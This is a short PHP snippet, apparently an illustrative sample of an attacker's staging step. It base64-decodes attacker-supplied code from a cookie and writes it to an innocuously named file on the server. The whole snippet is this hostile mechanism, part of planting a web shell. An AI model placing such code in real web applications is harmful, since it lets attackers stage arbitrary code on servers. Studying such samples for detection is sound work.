<?php
// Decoded PHP code (sent by the attacker: a cookie, absent here, else a default) written into a
// file with a harmless name.
$f = fopen(__DIR__ . '/out/dec.txt', 'w');
fwrite($f, base64_decode($_COOKIE['p'] ?? 'PD9waHAgZWNobyAxOw=='));
fclose($f);
